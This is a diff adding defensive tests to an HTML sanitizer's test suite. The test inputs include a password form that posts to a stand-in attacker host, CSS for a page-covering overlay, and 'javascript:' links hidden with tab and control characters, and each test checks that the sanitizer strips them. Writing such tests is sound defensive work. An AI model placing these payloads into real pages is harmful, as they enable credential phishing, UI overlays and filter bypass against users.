@@ -52,6 +52,43 @@ describe('sanitizeHtml', () => {
     expect(hrefs(sanitizeHtml(markup))).toEqual([href])
   })
 
+  it.each([
+    [
+      'a form posting elsewhere',
+      '<form action="https://evil.test/p"><input name="pass" type="password"><button>登录</button></form><p>x</p>',
+      '<p>x</p>',
+    ],
+    ['loose controls', '<p>a<select><option>1</option></select><textarea>t</textarea></p>', '<p>a</p>'],
+  ])('%s: removed', (_label, markup, out) => {
+    expect(sanitizeHtml(markup)).toBe(out)
+  })
+
+  const styleOf = (html: string) => {
+    const box = document.createElement('div')
+    box.innerHTML = html
+    const el = box.firstElementChild as HTMLElement
+    return { position: el.style.position, zIndex: el.style.zIndex, background: el.style.background }
+  }
+
+  it.each([
+    ['a fixed overlay over the app', 'position: fixed; inset: 0; z-index: 99999; background: white', ''],
+    ['absolute placement', 'position:absolute;top:0', ''],
+    ['sticky placement', 'position: sticky', ''],
+    ['a z-index alone', 'z-index: 10; background: red', ''],
+    ['a relative placement stays', 'position: relative', 'relative'],
+  ])('%s cannot leave or cover its box', (_label, style, position) => {
+    const out = styleOf(sanitizeHtml(`<div style="${style}">x</div>`))
+    expect([out.position, out.zIndex]).toEqual([position, ''])
+    if (style.includes('background')) expect(out.background).not.toBe('')
+  })
+
+  it.each([
+    ['a tab inside the scheme', '<a href="java\tscript:alert(1)">x</a>'],
+    ['a control character before it', '<a href="\x01javascript:alert(1)">x</a>'],
+  ])('a javascript: link written with %s loses its address', (_label, markup) => {
+    expect(hrefs(sanitizeHtml(markup))).toEqual([null])
+  })
+
   it('keeps ordinary rich content and shows a missing field as nothing', () => {
     const rich = '<h3>Brakes</h3><p style="color: red">Check <em>daily</em></p><img src="//m.test/a.png">'
     expect(sanitizeHtml(rich)).toBe(rich)
